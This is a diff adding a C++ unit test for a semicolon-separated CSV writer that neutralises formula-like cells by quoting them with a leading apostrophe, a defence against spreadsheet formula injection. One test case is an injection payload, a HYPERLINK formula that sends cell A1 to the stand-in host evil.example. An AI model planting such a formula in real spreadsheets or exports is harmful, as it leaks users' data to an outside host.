@@ -87,6 +87,37 @@ TEST(CsvRoundTrip, WrittenRecordsReadBackUnchanged) {
     }
 }
 
+TEST(CsvRoundTrip, FormulaLikeCellsAreWrittenAsTextAndReadBackUnchanged) {
+    const struct {
+        std::string cell;
+        std::string written;
+    } cases[] = {
+        {"=1+1", "\"'=1+1\""},
+        {"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"Rechnung\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"Rechnung\"\")\""},
+        {"+41 44 123 45 67", "\"'+41 44 123 45 67\""},
+        {"-", "\"'-\""},
+        {"@SUMME(A1)", "\"'@SUMME(A1)\""},
+        {"\tTab", "\"'\tTab\""},
+        {"\rCR", "\"'\rCR\""},
+        // Apostrophes of the value itself before a formula start stay, behind one more.
+        {"'=1", "\"''=1\""},
+        // Everything else stays as it is.
+        {"'Zitat", "'Zitat"},
+        {"a=b", "a=b"},
+        {"044 - Zentrale", "044 - Zentrale"},
+        {"1,50", "1,50"},
+        {"", ""},
+    };
+    for (const auto& [cell, written] : cases) {
+        EXPECT_EQ(record({"x", cell}), "x;" + written + "\r\n") << cell;
+        EXPECT_EQ(cells_of(record({"x", cell}), {';', false}), (std::vector<Cells>{{"x", cell}}))
+            << cell;
+    }
+    // Only the quoted form written above loses its apostrophe; a hand-made cell keeps it.
+    EXPECT_EQ(cells_of("'=1;\"'abc\"\n", {';', false}), (std::vector<Cells>{{"'=1", "'abc"}}));
+}
+
 TEST(CsvEncoding, AcceptsUtf8AndRejectsOtherEncodingsClearly) {
     EXPECT_NO_THROW(csv_format::check_utf8("name;Zürich €\n"));
     EXPECT_EQ(csv_format::without_bom("\xEF\xBB\xBFname"), "name");
